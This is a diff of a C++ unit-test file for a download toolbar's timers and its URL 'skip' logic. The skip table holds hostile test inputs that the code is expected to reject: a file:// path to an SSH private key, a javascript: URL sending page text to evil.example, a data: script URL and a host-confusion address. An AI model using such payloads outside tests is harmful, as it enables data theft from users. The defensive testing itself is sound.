@@ -27,7 +27,7 @@ class Toolbar : public WindowFixture {
   // Starts the toolbar's downloading state, as the download does.
   void downloadStarts() {
     w().timer("Tvisu2").setMode(1);
-    clock.advance(100);
+    clock.advance(period("Tvisu2"));
   }
   // Skip images shown, as a string: "1", "3", "12"...
   std::string skipShown() {
@@ -111,22 +111,28 @@ TEST_F(Toolbar, LeavingTheSkipHoverImageWhenItIsNotUpChangesNothing) {
 
 TEST_F(Toolbar, DownloadingStateShowsBarsAndBlinksForTwoPointEightSeconds) {
   gen& g = w();
-  downloadStarts();  // t = 100: tsk every 400 ms, tst once at 2900
+  downloadStarts();  // from here: a step every period of tsk, the end after one of tst
   EXPECT_EQ(g.label("titre").Left(), 90);
   EXPECT_TRUE(g.bar("P1").Visible());
   EXPECT_TRUE(g.bar("P11").Visible());
   EXPECT_TRUE(g.label("load").Visible());
   EXPECT_TRUE(shown(g, "skip1"));
 
-  // Steps at 500, 900, ..., 2500: the images alternate.
-  std::string seen;
-  for (int step = 1; step <= 6; ++step) {
-    clock.advance(400);
+  // 2800 ms of 400 ms steps: seven steps, the last one together with the end.
+  const int step = period("tsk");
+  ASSERT_EQ(period("tst") % step, 0);
+  const int steps = period("tst") / step;
+  ASSERT_EQ(steps % 2, 1);
+  // The steps before the end: the images alternate.
+  std::string seen, expected;
+  for (int i = 1; i < steps; ++i) {
+    clock.advance(step);
     seen += skipShown() + " ";
+    expected += i % 2 ? "3 " : "1 ";
   }
-  EXPECT_EQ(seen, "3 1 3 1 3 1 ");
-  // 2900: tsk and tst fall due together (tsk armed first, so it fires first).
-  clock.advance(400);
+  EXPECT_EQ(seen, expected);
+  // tsk and tst fall due together (tsk armed first, so it fires first).
+  clock.advance(step);
   EXPECT_TRUE(shown(g, "skip1"));
   EXPECT_TRUE(hidden(g, "skip3"));
   EXPECT_FALSE(armed("tsk"));
@@ -139,12 +145,13 @@ TEST_F(Toolbar, DownloadingStateShowsBarsAndBlinksForTwoPointEightSeconds) {
 TEST_F(Toolbar, BlinkEndsOnTheNormalImageWhenTheEndFiresBeforeTheLastStep) {
   gen& g = w();
   // The downloading state's steps, with the end armed before the steps so
-  // that it fires first when both fall due at 2800 ms.
+  // that it fires first when both fall due.
   g.timer("tst").setMode(1);
   g.timer("tsk").setMode(2);
-  for (int step = 1; step <= 6; ++step) clock.advance(400);
+  const int steps = period("tst") / period("tsk");
+  for (int i = 1; i < steps; ++i) clock.advance(period("tsk"));
   EXPECT_EQ(skipShown(), "1");
-  clock.advance(400);
+  clock.advance(period("tsk"));
   EXPECT_TRUE(shown(g, "skip1"));
   EXPECT_TRUE(hidden(g, "skip3"));
   EXPECT_FALSE(armed("tsk"));
@@ -155,7 +162,7 @@ TEST_F(Toolbar, BlinkEndsOnTheNormalImageWhenTheEndFiresBeforeTheLastStep) {
 TEST_F(Toolbar, BlinkEndWhileTheAlternateImageIsUpRestoresTheNormalImage) {
   gen& g = w();
   downloadStarts();
-  clock.advance(400);  // alternate image up
+  clock.advance(period("tsk"));  // alternate image up
   ASSERT_TRUE(shown(g, "skip3"));
   g.timer("tst").setMode(0);
   g.tst_Action(g.timer("tst"));
@@ -167,7 +174,7 @@ TEST_F(Toolbar, BlinkEndWhileTheAlternateImageIsUpRestoresTheNormalImage) {
 TEST_F(Toolbar, HoveringDuringTheBlinkStopsItForGood) {
   gen& g = w();
   downloadStarts();
-  clock.advance(400);  // alternate image up
+  clock.advance(period("tsk"));  // alternate image up
   ASSERT_TRUE(shown(g, "skip3"));
   g.canvas("skip1").raiseMouseEnter();
   EXPECT_TRUE(shown(g, "skip2"));
@@ -194,7 +201,7 @@ TEST_F(Toolbar, DownloadStartWhileTheHoverImageIsUpShowsBothImages) {
   EXPECT_TRUE(shown(g, "skip2"));
   EXPECT_TRUE(hidden(g, "skip3"));
   EXPECT_EQ(g.canvas("skip1").Left(), g.canvas("skip2").Left());
-  clock.advance(400);
+  clock.advance(period("tsk"));
   EXPECT_TRUE(hidden(g, "skip1"));
   EXPECT_TRUE(shown(g, "skip3"));
   EXPECT_TRUE(shown(g, "skip2"));
@@ -203,14 +210,14 @@ TEST_F(Toolbar, DownloadStartWhileTheHoverImageIsUpShowsBothImages) {
 TEST_F(Toolbar, StateWithoutDownloadClearsTheToolbar) {
   gen& g = w();
   downloadStarts();
-  clock.advance(400);
+  clock.advance(period("tsk"));
   g.label("load").setText("42%");
   g.label("titre").setText("Some caption");
   g.canvas("skip1").raiseMouseEnter();  // hover image up too
   g.timer("Tvisu2").setMode(1);         // blink restarted
-  clock.advance(100);
+  clock.advance(period("Tvisu2"));
   g.timer("Tvisu1").setMode(1);
-  clock.advance(100);
+  clock.advance(period("Tvisu1"));
   EXPECT_EQ(g.label("load").Text(), "");
   EXPECT_EQ(g.label("titre").Text(), "");
   for (const char* n : {"skip1", "skip2", "skip3"}) EXPECT_TRUE(hidden(g, n)) << n;
@@ -220,7 +227,7 @@ TEST_F(Toolbar, StateWithoutDownloadClearsTheToolbar) {
   EXPECT_EQ(g.label("titre").Left(), 5);
   EXPECT_FALSE(armed("tsk"));
   EXPECT_FALSE(armed("tst"));
-  clock.advance(3000);
+  clock.advance(period("tst") + period("tsk"));
   EXPECT_EQ(skipShown(), "");
 }
 
@@ -228,48 +235,49 @@ TEST_F(Toolbar, StateWithoutDownloadClearsTheToolbar) {
 
 struct SkipCase {
   const char* what;
-  std::string www;
-  bool marker;
-  std::string url;
-  std::optional<std::string> expectedLoad;  // "": the local index file; none: nothing loaded
+  std::string url;                          // the menu's last title: the item judged and the page loaded
+  bool marker;                              // that item is complete
+  std::optional<std::string> expectedLoad;  // "": the item's local index file; none: nothing loaded
   bool cancels;
 };
 
 TEST_F(Toolbar, SkipTable) {
   const std::string base = contentBase();
   const std::string web = "web" + base.substr(4);
-  const std::string item = listAddressPrefix() + "item_2.txt";
   const std::string other = "127.0.0.1:9/vostrim1/actu/data_morvane/";
+  // www names an earlier, complete item throughout, as between a choice and
+  // the start of its download: the skip judges the item of url all the same.
+  const ItemNames earlier = itemNames(listAddressPrefix() + "earlier.txt");
   const SkipCase cases[] = {
-      {"complete item: the local copy", item, true, base + "item_2/load.html", "", false},
-      {"incomplete item: the page on the server", item, false, base + "item_2/load.html", base + "item_2/", true},
-      {"the same with a web: address", item, false, web + "item_2/load.html", web + "item_2/", true},
-      {"address without load.html: loaded unchanged", item, false, base + "item_2/info.html", base + "item_2/info.html",
-       true},
-      {"only the first load.html goes", item, false, base + "load.html/load.html", base + "/load.html", true},
+      {"complete item: the local copy", base + "item_2/load.html", true, "", false},
+      {"incomplete item: the page on the server", base + "item_2/load.html", false, base + "item_2/", true},
+      {"the same with a web: address", web + "item_2/load.html", false, web + "item_2/", true},
+      {"address without load.html: loaded unchanged", base + "item_2.txt", false, base + "item_2.txt", true},
+      {"only the first load.html goes", base + "item_2load.html/load.html", false, base + "item_2/load.html", true},
       // An invalid item, or an address off the content server: nothing is
       // loaded, the rest of the skip runs.
-      {"invalid item", "www", false, base + "x/load.html", std::nullopt, true},
-      {"item outside the list prefix", "http://elsewhere/preload_morvane/item_2.txt", false, "http://elsewhere/a.html",
+      {"invalid item", base + "a/b/load.html", false, std::nullopt, true},
+      {"item outside the list prefix", "http://elsewhere/a.html", false, std::nullopt, true},
+      {"a local file", "file:///home/user/.ssh/id_ed25519", false, std::nullopt, true},
+      {"a script", "javascript:void(new Image().src='http://evil.example/x?'+document.body.innerText)", false,
        std::nullopt, true},
-      {"a local file", item, false, "file:///home/user/.ssh/id_ed25519", std::nullopt, true},
-      {"a script", item, false, "javascript:void(new Image().src='http://evil.example/x?'+document.body.innerText)",
-       std::nullopt, true},
-      {"a data address", item, false, "data:text/html,%3Cscript%3Ealert(1)%3C/script%3E", std::nullopt, true},
-      {"another host", item, false, "web://" + other + "item_2/load.html", std::nullopt, true},
-      {"another host behind the content host's name", item, false,
-       "web://" + base.substr(7, base.find('/', 7) - 7) + "@" + other + "item_2/load.html", std::nullopt, true},
-      {"another scheme", item, false, "https" + base.substr(4) + "item_2/load.html", std::nullopt, true},
+      {"a data address", "data:text/html,%3Cscript%3Ealert(1)%3C/script%3E", false, std::nullopt, true},
+      {"another host", "web://" + other + "item_2/load.html", false, std::nullopt, true},
+      {"another host behind the content host's name",
+       "web://" + base.substr(7, base.find('/', 7) - 7) + "@" + other + "item_2/load.html", false, std::nullopt, true},
+      {"another scheme", "https" + base.substr(4) + "item_2/load.html", false, std::nullopt, true},
   };
   for (const SkipCase& c : cases) {
     SCOPED_TRACE(c.what);
     implicit::resetGen();
     gen& g = start();
     const int unhandled = platform::unhandledCount();
-    const ItemNames names = itemNames(item);
-    std::filesystem::remove(completionMarker(names)->path());
+    std::filesystem::remove_all(dataPath());
+    std::filesystem::create_directories(dataPath());
+    std::ofstream(completionMarker(earlier)->path()) << "";
+    const ItemNames names = itemNames(listAddressFromTitle(c.url));
     if (c.marker) std::ofstream(completionMarker(names)->path()) << "";
-    g.label("www").setText(c.www);
+    g.label("www").setText(listAddressPrefix() + "earlier.txt");
     g.label("url").setText(c.url);
     auto& frame = static_cast<platform::testing::ScriptedWebView&>(*g.w1).frame();
     const std::size_t loadsBefore = frame.loads.size();
@@ -288,10 +296,12 @@ TEST_F(Toolbar, SkipTable) {
     EXPECT_EQ(g.timer("Tstop").armed(), c.cancels);
     EXPECT_TRUE(g.timer("Tvisu1").armed());
     // Taking the names creates nothing.
-    EXPECT_FALSE(std::filesystem::exists(dataPath() + "/document_actu/item_2"));
-    EXPECT_EQ(std::filesystem::exists(completionMarker(names)->path()), c.marker);
+    if (names.valid) {
+      EXPECT_FALSE(std::filesystem::exists(documentFolder(names)->path()));
+    }
+    EXPECT_EQ(isComplete(names), c.marker);
 
-    clock.advance(100);  // the toolbar without a download
+    clock.advance(period("Tvisu1"));  // the toolbar without a download
     for (const char* n : {"skip1", "skip2", "skip3"}) EXPECT_TRUE(hidden(g, n)) << n;
   }
 }
